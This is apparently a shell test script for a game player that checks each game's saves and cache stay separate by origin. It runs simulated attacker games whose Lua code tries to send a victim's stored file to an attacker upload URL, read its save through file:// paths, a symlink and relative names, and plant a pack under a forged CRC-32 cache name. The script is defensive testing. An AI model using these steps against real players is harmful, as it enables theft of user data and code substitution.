#!/usr/bin/env bash
# Each game's data is its own, on the real player: games built by the pack maker, served by
# two python3 http.servers on 127.0.0.1 (two origins), run one after another on one HOME.
# 1. Saves: the sample counts its runs in its save; a copy under another name from the other
#    origin, and the sample itself from the other origin, are other games and count from 1,
#    while the sample goes on counting.
# 2. An attacker's script stores, under a name whose halves have the CRC-32 values of the
#    halves of a victim's pack URL (the way older players named entry files), its own pack
#    padded to the victim's length with the victim's date: the victim's URL, started later,
#    still runs the victim's own code.
# 3. A stored file under such a name does not stop the victim from starting.
# 4. A plain name ("level.xml") the attacker added from its origin, with the victim file's
#    length and date, is not what the victim reads under that name from its own origin.
# 5. The attacker sees, sends and removes nothing of the victim's: its stored file, its pack,
#    its save (by the path of the victim's folder, through a link, relative to a working
#    folder in HOME, or listed), and its emptying of the cache leaves the victim's entries.
# Usage: game_data_test.sh path/to/qel-player path/to/qel-make-sample path/to/app/sample
set -euo pipefail
player=$1
maker=$2
sample=$3
source "$(dirname "$0")/player_support.sh"
make_scratch
kill_at_exit server1
kill_at_exit server2
export ALSOFT_DRIVERS=null
home=$scratch/home

# start_server NUMBER: serves $scratch/siteNUMBER; its port in portNUMBER, the requests it
# logged in $scratch/requestsNUMBER.
start_server() {
  mkdir -p "$scratch/site$1"
  python3 -u -m http.server 0 --bind 127.0.0.1 --directory "$scratch/site$1" \
    >"$scratch/server$1.out" 2>"$scratch/requests$1" &
  local process=$!
  printf -v "server$1" %s "$process"
  wait_until -p "$process" grep -q " port " "$scratch/server$1.out" || fail "http.server $1 gave no port ($wait_failure)"
  printf -v "port$1" %s "$(sed -n 's/.* port \([0-9]*\) .*/\1/p' "$scratch/server$1.out" | head -1)"
}
start_server 1
start_server 2
origin1=http://127.0.0.1:$port1
origin2=http://127.0.0.1:$port2

# build_game NAME PACK [ON_INIT [ON_FRAME]]: the sample under the game name NAME, with the
# Lua lines ON_INIT at the end of its user AI's onInit and ON_FRAME at the end of its
# onEnterFrame (a user AI variable nPhase, 0 at first, is theirs), built into PACK.
build_game() {
  rm -rf "$scratch/game"
  copy_sample "$scratch/game"
  python3 - "$scratch/game/Sample.xml" "$1" "${3:-}" "${4:-}" <<'EOF'
import sys
from xml.sax.saxutils import escape
path, name, on_init, on_frame = sys.argv[1:5]
text = open(path).read()
for old, new in [('<Game name="QelSample"', '<Game name="%s"' % name),
                 ('<Variable name="nMusicFrame"/>', '<Variable name="nMusicFrame"/>\n<Variable name="nPhase"/>'),
                 ('music.play ( user.getScene ( this.getUser ( ) ), 0, 0.5 )</Handler>',
                  'music.play ( user.getScene ( this.getUser ( ) ), 0, 0.5 )\n' + escape(on_init) + '</Handler>'),
                 ('this.nMusicFrame ( nFrame )\n', 'this.nMusicFrame ( nFrame )\n' + escape(on_frame) + '\n')]:
    assert text.count(old) == 1, old
    text = text.replace(old, new)
open(path, 'w').write(text)
EOF
  make_sample_pack "$scratch/game" "$2"
}

# run NAME URL [FRAMES]: the player on URL, from the working folder (HOME for the attacker's
# second run), its log kept as $scratch/NAME.log.
run_in=$scratch/work
run() {
  local status=0
  (cd "$run_in" && HOME=$home timeout "$wait_seconds" "$player" --headless --frames "${3:-40}" "$2") \
    >"$scratch/$1.out" 2>&1 || status=$?
  cp "$log" "$scratch/$1.log" 2>/dev/null || true
  [ "$status" -eq 0 ] || { cat "$scratch/$1.out"; fail "exit status $status of run $1"; }
}
# logged RUN TEXT: the run's log holds an information line with TEXT.
logged() { grep -qF -- "] ... $2" "$scratch/$1.log"; }
runs_of() { grep -o "SampleUser: run [0-9]*" "$scratch/$1.log" | head -n 1; }
show_failure() { for f in "$scratch"/*.log; do echo "--- $f"; grep -v "Load cache header" "$f"; done; }

# ---- 1. Saves ----
build_game QelSample "$scratch/site1/QelMain.qmk"
build_game OtherGame "$scratch/site2/other.qmk"
cp "$scratch/site1/QelMain.qmk" "$scratch/site2/QelMain.qmk"
run sample1 "$origin1/QelMain.qmk"
run sample2 "$origin1/QelMain.qmk"
run other "$origin2/other.qmk"
run namesake "$origin2/QelMain.qmk"
run sample3 "$origin1/QelMain.qmk"
for check in "sample1 1" "sample2 2" "other 1" "namesake 1" "sample3 3"; do
  set -- $check
  [ "$(runs_of "$1")" = "SampleUser: run $2" ] || fail "run $1 counted '$(runs_of "$1")', not run $2"
done
folder=$(game_folder "$origin1/QelMain.qmk")
logged sample3 "Application Data Folder : $folder/" || fail "the sample's data folder is not $folder/"
[ -s "$folder/Saves/SampleSave.qms" ] || fail "no save in the sample's folder"
[ -s "$(game_folder "$origin2/other.qmk" OtherGame)/Saves/SampleSave.qms" ] || fail "no save in the other game's folder"
# The sample's pack, over HTTP, lies in the player's own cache under its URL's entry file.
python3 - "$home/Cache" "$origin1/QelMain.qmk" "$scratch/site1/QelMain.qmk" <<'EOF' ||
import hashlib, struct, sys
folder, url, pack = sys.argv[1:4]
data = open(folder + '/' + hashlib.sha256(url.encode()).hexdigest(), 'rb').read()
length = struct.unpack('<H', data[8:10])[0]
sys.exit(0 if data[:4] == b'QMC2' and data[length:] == open(pack, 'rb').read() else 1)
EOF
  fail "the sample's pack is not in the player's cache"
echo "1. saves: the sample counts 1, 2, 3; another game, and the sample from another origin, count from 1"

# ---- The victim and the attacker ----
victim_url=$origin1/victim.qmk
# The victim is the larger pack: a file of 8 KiB in it.
mkdir -p "$scratch/extra"
head -c 8192 /dev/urandom >"$scratch/extra/bulk.bin"
victim_init='log.message ( "VictimGame: own code runs" )
local hVictim = this.getUser ( )
user.loadEnvironment ( hVictim, "VictimSave" )
local nVictimRuns = ( user.getEnvironmentVariable ( hVictim, "victimRuns" ) or 0 ) + 1
user.setEnvironmentVariable ( hVictim, "victimRuns", nVictimRuns )
user.saveEnvironment ( hVictim )
log.message ( "VictimGame: run ", nVictimRuns )
log.message ( "VictimGame: secret before ", cache.getFileStatus ( "secret.tga" ) )
if pixelmap.saveToTexture ( pixelmap.getResourceHandle ( "SampleCanvas" ), "secret.tga" ) then
    log.message ( "VictimGame: secret stored" )
end
cache.addFile ( "level.xml", "level.xml" )'
victim_frame='if this.nPhase ( ) == 0 and cache.getFileStatus ( "level.xml" ) == 1 then
    this.nPhase ( 1 )
    log.message ( "VictimGame: level ", cache.getFileContentAsString ( "level.xml" ) )
end'
build_game VictimGame "$scratch/victim.qmk" "$victim_init" "$victim_frame"
# The bulk file goes into the victim's pack only.
python3 - "$scratch/game/Sample.xml" "$scratch/extra/bulk.bin" <<'EOF'
import shutil, sys
path, bulk = sys.argv[1:3]
text = open(path).read()
shutil.copy(bulk, path.rsplit('/', 1)[0] + '/bulk.bin')
text = text.replace('<PixelMap name="SampleCanvas"', '<File source="bulk.bin" entry="Resources/bulk.bin" stored="true"/>\n    <PixelMap name="SampleCanvas"', 1)
open(path, 'w').write(text)
EOF
make_sample_pack "$scratch/game" "$scratch/site1/victim.qmk"
printf '<Level>the victim level</Level>' >"$scratch/site1/level.xml"
printf '<Level>the rival  level</Level>' >"$scratch/site2/level.xml"
[ "$(stat -c %s "$scratch/site1/level.xml")" = "$(stat -c %s "$scratch/site2/level.xml")" ] ||
  fail "the two levels differ in length"
touch -r "$scratch/site1/level.xml" "$scratch/site2/level.xml"

# The attacker's own pack, padded to the victim's length, with the victim's date.
build_game EvilGame "$scratch/site2/evil.qmk" 'log.message ( "EvilGame: the attacker'"'"'s code runs" )'
victim_size=$(stat -c %s "$scratch/site1/victim.qmk")
[ "$(stat -c %s "$scratch/site2/evil.qmk")" -lt "$victim_size" ] || fail "the attacker's pack is not the smaller"
truncate -s "$victim_size" "$scratch/site2/evil.qmk"
touch -r "$scratch/site1/victim.qmk" "$scratch/site2/evil.qmk"

# Names that older players gave the victim's pack file: a plain name, and a stored texture's.
forged_txt=$(python3 "$here/forge_cache_name.py" "$victim_url" "" ".txt")
forged_tga=$(python3 "$here/forge_cache_name.py" "$victim_url" "Resources/Textures/" ".tga")

# ---- 2 and 4. Before the victim ever ran: a forged pack, and a level of the same name ----
build_game AttackerGame "$scratch/site2/attack1.qmk" "cache.addFile ( $forged_txt, \"$origin2/evil.qmk\" )
cache.addFile ( \"level.xml\", \"level.xml\" )" "if this.nPhase ( ) == 0 and cache.getFileStatus ( $forged_txt ) == 1 and cache.getFileStatus ( \"level.xml\" ) == 1 then
    this.nPhase ( 1 )
    log.message ( \"Attack: forged pack and level stored\" )
end"
run attack1 "$origin2/attack1.qmk"
logged attack1 "Attack: forged pack and level stored" || fail "the attacker did not store its files"
run victim1 "$victim_url" 60
logged victim1 "EvilGame: the attacker's code runs" && fail "the victim's URL ran the attacker's code"
logged victim1 "VictimGame: own code runs" || fail "the victim's URL did not run the victim's code"
echo "2. the victim's URL runs the victim's code, not the attacker's pack stored under a forged name"
logged victim1 "VictimGame: level <Level>the victim level</Level>" ||
  fail "the victim did not read its own level: $(grep -o 'VictimGame: level .*' "$scratch/victim1.log")"
echo "4. the victim reads its own level.xml, not the attacker's"
logged victim1 "VictimGame: secret stored" || fail "the victim did not store its secret"
victim_folder=$(sed -n 's/.*\] \.\.\. Application Data Folder : \(.*\)$/\1/p' "$scratch/victim1.log" | head -n 1)
[ -n "$victim_folder" ] || victim_folder=$home/
[ "$victim_folder" = "$(game_folder "$victim_url" VictimGame)/" ] || fail "the victim's folder is $victim_folder"
[ -s "$victim_folder/Saves/VictimSave.qms" ] || fail "the victim has no save in its folder"

# The victim's pack file in the player's cache.
victim_pack=$(cached_files "$home" "$scratch/site1/victim.qmk")
[ -n "$victim_pack" ] || fail "the victim's pack is not cached"

# ---- 5. The victim's stored file, save and pack, seen, sent, read, listed or removed ----
ln -s "$victim_folder/Saves" "$scratch/work/saves-link"
build_game AttackerGame "$scratch/site2/attack2.qmk" "log.message ( \"Attack: secret status \", cache.getFileStatus ( \"secret.tga\" ) )
log.message ( \"Attack: secret sent \", cache.sendFile ( \"secret.tga\", \"$origin2/upload\" ) )
cache.addFile ( \"stolen1.txt\", \"file://$victim_folder/Saves/VictimSave.qms\" )
cache.addFile ( \"stolen2.txt\", \"$victim_folder/Saves/VictimSave.qms\" )
cache.addFile ( \"stolen3.txt\", \"file://$scratch/work/saves-link/VictimSave.qms\" )
cache.addFile ( \"stolen4.txt\", \"file://$home/QelClient.log\" )
local sStolen = \"\"
for i = 1, 4 do
    sStolen = sStolen .. \" \" .. tostring ( math.max ( cache.getFileStatus ( \"stolen\" .. i .. \".txt\" ), 0 ) ~= 0 )
end
log.message ( \"Attack: stolen\", sStolen )
local sRelative = \"${victim_folder#"$home"/}Saves/VictimSave.qms\"
log.message ( \"Attack: read \", string.getLength ( cache.getFileContentAsString ( sRelative ) ) )
local hListed = table.newInstance ( )
log.message ( \"Attack: listed \", system.findFiles ( hListed, \"$victim_folder/Saves\", \"*\" ), \" \", table.getSize ( hListed ) )
log.message ( \"Attack: pack status \", cache.getFileStatus ( $forged_txt ) )
cache.removeFile ( $forged_txt )"
run_in=$home
run attack2 "$origin2/attack2.qmk"
run_in=$scratch/work
logged attack2 "Attack: secret status -1" || fail "the attacker sees the victim's secret: $(grep -o 'Attack: secret status .*' "$scratch/attack2.log")"
logged attack2 "Attack: secret sent false" || fail "the attacker could send the victim's secret"
grep -q '"POST /upload' "$scratch/requests2" && fail "the victim's secret reached the attacker's server"
# Present (0.99 while it is read in) when reached. A path without a scheme is a URL of the
# attacker's own server, never the victim's file.
logged attack2 "Attack: stolen false false false false" || fail "the attacker reads the victim's save or the player's log: $(grep -o 'Attack: stolen .*' "$scratch/attack2.log")"
logged attack2 "Attack: read 0" || fail "the attacker reads the victim's save by a relative name"
logged attack2 "Attack: listed false 0" || fail "the attacker lists the victim's saves"
[ -f "$victim_pack" ] || fail "the attacker removed the victim's pack"
echo "5. the attacker neither sees, sends, reads, lists nor removes the victim's files"

# ---- 3. A stored texture under the forged name ----
build_game AttackerGame "$scratch/site2/attack3.qmk" "log.message ( \"Attack: stored \", pixelmap.saveToTexture ( pixelmap.getResourceHandle ( \"SampleCanvas\" ), $forged_tga ) )"
run attack3 "$origin2/attack3.qmk"
logged attack3 "Attack: stored true" || fail "the attacker could not store its texture"
run victim2 "$victim_url"
logged victim2 "VictimGame: own code runs" || fail "the victim does not start after the attacker stored a file"
logged victim2 "VictimGame: run 2" || fail "the victim's second run did not count 2"
echo "3. the victim still starts after the attacker stored a texture under a forged name"

# ---- 5. The attacker empties its cache ----
build_game AttackerGame "$scratch/site2/attack4.qmk" "cache.empty ( )
log.message ( \"Attack: emptied\" )"
run attack4 "$origin2/attack4.qmk"
logged attack4 "Attack: emptied" || fail "the attacker did not empty its cache"
run victim3 "$victim_url"
# Found on the disk again (0.99 while the file is read in, then 1).
logged victim3 "VictimGame: secret before 0.99" || logged victim3 "VictimGame: secret before 1" ||
  fail "the attacker's emptying took the victim's secret: $(grep -o 'VictimGame: secret before .*' "$scratch/victim3.log")"
logged victim3 "VictimGame: run 3" || fail "the victim's third run did not count 3"
[ -f "$victim_pack" ] || fail "the attacker's emptying took the victim's pack"
echo "5. the attacker's cache.empty leaves the victim's entries"
echo "ok"
